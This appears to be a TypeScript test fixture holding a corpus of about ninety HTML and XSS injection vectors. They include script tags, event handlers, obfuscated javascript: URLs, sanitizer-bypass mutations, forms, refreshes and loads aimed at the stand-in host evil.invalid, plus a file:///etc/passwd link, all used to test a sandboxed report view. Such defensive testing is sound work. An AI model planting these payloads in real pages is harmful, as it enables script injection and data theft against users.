// A report fragment built to break out of the report view: every way we know for markup to run a
// script, leave the page, open a window or load from the network. The seed puts it in the leader's
// reports, and the browser test opens it there and in an unlocked frame, which it must break.

/** Where every address of the corpus points, so that a request log can tell them from the app's own. */
export const HOSTILE_HOST = 'evil.invalid';

/** What a vector's script does when it runs: tells the top page its id and marks its own document. */
export const sink = (id: string) =>
  `top.postMessage('ran:${id}','*');document.documentElement.setAttribute('data-ran-${id}','')`;

export type Vector = { id: string; kind: string; html: (run: string) => string };

const E = `http://${HOSTILE_HOST}`;
const GIF = 'data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7';
/** Markup for a nested document's attribute: its quotes and brackets entity-coded. */
const nested = (html: string) =>
  html.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;');

const VECTORS: [kind: string, html: (run: string) => string][] = [
  ['script', (s) => `<script>${s}</script>`],
  ['script, upper case', (s) => `<SCRIPT>${s}</SCRIPT>`],
  ['module script', (s) => `<script type="module">${s}</script>`],
  ['script from a data address', (s) => `<script src="data:text/javascript,${s}"></script>`],
  ['svg script', (s) => `<svg width="1" height="1"><script>${s}</script></svg>`],
  [
    'svg script from a data address',
    (s) => `<svg width="1" height="1"><script href="data:text/javascript,${s}"></script></svg>`,
  ],
  ['image onerror', (s) => `<img src="data:," alt="" onerror="${s}">`],
  ['image onload', (s) => `<img src="${GIF}" alt="" onload="${s}">`],
  ['svg onload', (s) => `<svg width="1" height="1" onload="${s}"></svg>`],
  ['body onload', (s) => `<body onload="${s}">`],
  ['details ontoggle', (s) => `<details open ontoggle="${s}"><summary>Details</summary>Opened</details>`],
  ['autofocus onfocus', (s) => `<input aria-label="Focus" autofocus onfocus="${s}">`],
  [
    'onanimationstart',
    (s) =>
      `<style>@keyframes pulse{from{opacity:.9}to{opacity:1}}</style><div style="animation:pulse 1s" onanimationstart="${s}">Pulse</div>`,
  ],
  [
    'onbeforetoggle',
    (s) =>
      `<div popover id="pop" onbeforetoggle="${s}">Popover</div><button popovertarget="pop">Toggle popover</button>`,
  ],
  ['iframe onload', (s) => `<iframe title="empty" onload="${s}"></iframe>`],
  ['video onerror', (s) => `<video src="data:," onerror="${s}"></video>`],
  ['audio onerror', (s) => `<audio src="data:," onerror="${s}"></audio>`],
  ['style onload', (s) => `<style onload="${s}">b{}</style>`],
  [
    'svg animate onbegin',
    (s) => `<svg width="1" height="1"><animate onbegin="${s}" attributeName="x" dur="1s"/></svg>`,
  ],
  ['marquee onstart', (s) => `<marquee onstart="${s}">Marquee</marquee>`],
  ['button onclick', (s) => `<button onclick="${s}">Press</button>`],
  ['link onclick', (s) => `<a href="#handler" onclick="${s}">Handler link</a>`],
  ['onmouseover', (s) => `<p onmouseover="${s}">Hover</p>`],
  ['javascript: link', (s) => `<a href="javascript:${s}">Script link</a>`],
  [
    'javascript: svg link',
    (s) =>
      `<svg width="120" height="24"><a href="javascript:${s}"><text x="0" y="16">Svg link</text></a></svg>`,
  ],
  [
    'javascript: svg xlink',
    (s) =>
      `<svg width="120" height="24"><a xlink:href="javascript:${s}"><text x="0" y="16">Xlink</text></a></svg>`,
  ],
  ['javascript: iframe', (s) => `<iframe title="js" src="javascript:${s}"></iframe>`],
  ['javascript: object', (s) => `<object data="javascript:${s}"></object>`],
  ['javascript: embed', (s) => `<embed src="javascript:${s}">`],
  ['javascript: form action', (s) => `<form action="javascript:${s}"><button>Send form</button></form>`],
  ['javascript: formaction', (s) => `<form><button formaction="javascript:${s}">Form action</button></form>`],
  ['javascript: meta refresh', (s) => `<meta http-equiv="refresh" content="0;url=javascript:${s}">`],
  ['entity-coded javascript:', (s) => `<a href="&#106;&#97;vascript:${s}">Entity link</a>`],
  ['entity-coded colon', (s) => `<a href="javascript&colon;${s}">Colon link</a>`],
  ['mixed-case javascript:', (s) => `<a href="JaVaScRiPt:${s}">Case link</a>`],
  ['tab inside javascript:', (s) => `<a href="java&#9;script:${s}">Tab link</a>`],
  ['leading blank', (s) => `<a href=" javascript:${s}">Blank link</a>`],
  ['leading newline', (s) => `<a href="&#10;javascript:${s}">Newline link</a>`],
  ['iframe srcdoc', (s) => `<iframe title="srcdoc" srcdoc="${nested(`<script>${s}</script>`)}"></iframe>`],
  [
    'iframe from a data address',
    (s) => `<iframe title="data" src="data:text/html,${nested(`<script>${s}</script>`)}"></iframe>`,
  ],
  [
    'object from a data address',
    (s) => `<object data="data:text/html,${nested(`<script>${s}</script>`)}"></object>`,
  ],
  ['embed from a data address', (s) => `<embed src="data:text/html,${nested(`<script>${s}</script>`)}">`],
  [
    'svg foreignObject',
    (s) =>
      `<svg width="20" height="20"><foreignObject width="20" height="20"><img src="data:," alt="" onerror="${s}"></foreignObject></svg>`,
  ],
  [
    'link in a nested document to its parent',
    () =>
      `<iframe title="nested" srcdoc="${nested(`<a href="${E}/nested" target="_parent">Nested link</a>`)}"></iframe>`,
  ],
  ['plain link', () => `<a href="${E}/plain">Plain link</a>`],
  ['secure link', () => `<a href="https://${HOSTILE_HOST}/secure">Secure link</a>`],
  ['fragment link', () => `<a href="#fragment">Fragment link</a>`],
  ['blank-page link', () => `<a href="about:blank">Blank page link</a>`],
  ['data: link', (s) => `<a href="data:text/html,${nested(`<script>${s}</script>`)}">Data link</a>`],
  ['file link', () => `<a href="file:///etc/passwd">File link</a>`],
  ['relative link under a base', () => `<base href="${E}/base/"><a href="relative">Relative link</a>`],
  ['scheme-relative link', () => `<a href="//${HOSTILE_HOST}/scheme-relative">Scheme-relative link</a>`],
  ['new-window link', () => `<a href="${E}/blank" target="_blank">New window link</a>`],
  ['top link', () => `<a href="${E}/top" target="_top">Top link</a>`],
  ['parent link', () => `<a href="${E}/parent" target="_parent">Parent link</a>`],
  [
    'named-frame link',
    () =>
      `<iframe title="named" name="named" srcdoc="x"></iframe><a href="${E}/named" target="named">Named frame link</a>`,
  ],
  ['ping link', () => `<a href="#ping" ping="${E}/ping">Ping link</a>`],
  ['download link', () => `<a href="${E}/file.txt" download>Download link</a>`],
  ['data download link', () => `<a href="data:text/plain,x" download="x.txt">Data download link</a>`],
  [
    'image map area',
    () =>
      `<img src="${GIF}" alt="Map" usemap="#map" width="40" height="40"><map name="map"><area shape="rect" coords="0,0,40,40" href="${E}/area" alt="Area link"></map>`,
  ],
  [
    'form',
    () =>
      `<form action="${E}/form"><input aria-label="Query" name="q" value="x"><button>Search</button></form>`,
  ],
  [
    'form to the top',
    () => `<form method="post" action="${E}/form-top" target="_top"><button>Post to top</button></form>`,
  ],
  ['formaction', () => `<form><button formaction="${E}/formaction">Form action button</button></form>`],
  [
    'button of a form elsewhere',
    () => `<form id="far" action="${E}/far" target="_blank"></form><button form="far">Far button</button>`,
  ],
  ['meta refresh', () => `<meta http-equiv="refresh" content="0;url=${E}/refresh">`],
  [
    'meta refresh to a data address',
    (s) => `<meta http-equiv="refresh" content="0;url=data:text/html,${nested(`<script>${s}</script>`)}">`,
  ],
  ['plain-web image', () => `<img src="${E}/img.png" alt="">`],
  ['relative image', () => `<img src="evil-relative.png" alt="">`],
  ['srcset', () => `<img srcset="${E}/srcset.png 1x" alt="">`],
  ['picture source', () => `<picture><source srcset="${E}/source.png"><img src="data:," alt=""></picture>`],
  ['image input', () => `<input type="image" src="${E}/input.png" alt="Image button">`],
  ['css url()', () => `<div style="background:url(${E}/bg.png)">Background</div>`],
  ['css @import', () => `<style>@import url(${E}/import.css);</style>`],
  ['stylesheet', () => `<link rel="stylesheet" href="${E}/sheet.css">`],
  ['prefetch', () => `<link rel="prefetch" href="${E}/prefetch">`],
  ['preload', () => `<link rel="preload" as="image" href="${E}/preload.png">`],
  ['video', () => `<video src="${E}/v.mp4" poster="${E}/poster.png" autoplay muted></video>`],
  ['audio', () => `<audio src="${E}/a.mp3" autoplay></audio>`],
  [
    'web font',
    () =>
      `<style>@font-face{font-family:evil;src:url(${E}/f.woff)}.evil{font-family:evil}</style><p class="evil">Font</p>`,
  ],
  ['plain-web iframe', () => `<iframe title="web" src="${E}/frame"></iframe>`],
  ['plain-web object', () => `<object data="${E}/object"></object>`],
  ['plain-web embed', () => `<embed src="${E}/embed">`],
  [
    'svg image',
    () => `<svg width="10" height="10"><image href="${E}/svg.png" width="10" height="10"/></svg>`,
  ],
  [
    'second policy',
    () =>
      `<meta http-equiv="Content-Security-Policy" content="default-src * 'unsafe-inline'"><img src="${E}/after-policy.png" alt="">`,
  ],
  ['css expression()', (s) => `<div style="width:expression(${s})">Expression</div>`],
  ['noscript', (s) => `<noscript><p title="</noscript><img src=data:, alt onerror=${s}>"></noscript>`],
  [
    'textarea',
    (s) =>
      `<textarea aria-label="Text"><img title="</textarea><img src=data:, alt onerror=${s}>"></textarea>`,
  ],
  ['empty comment', (s) => `<!--><img src="data:," alt="" onerror="${s}">-->`],
  ['template', (s) => `<template><img src="data:," alt="" onerror="${s}"></template>`],
  [
    'math and mglyph',
    (s) =>
      `<math><mtext><table><mglyph><style><img src="data:," alt="" onerror="${s}"></style></mglyph></table></mtext></math>`,
  ],
  ['script after the document', (s) => `</body></html><script>${s}</script>`],
];

/** The corpus, each vector with its id ("v01"…). */
export const HOSTILE_VECTORS: readonly Vector[] = VECTORS.map(([kind, html], i) => ({
  id: `v${String(i + 1).padStart(2, '0')}`,
  kind,
  html,
}));

/** One vector's markup, its script calling the sink. */
export const vectorHtml = (v: Vector) => v.html(sink(v.id));

/** The hostile report's fragment: every vector in order, each in a paragraph of its own. */
export const HOSTILE_REPORT_HTML =
  '<h1>Term report</h1>' + HOSTILE_VECTORS.map((v) => `<div>${vectorHtml(v)}</div>`).join('\n');
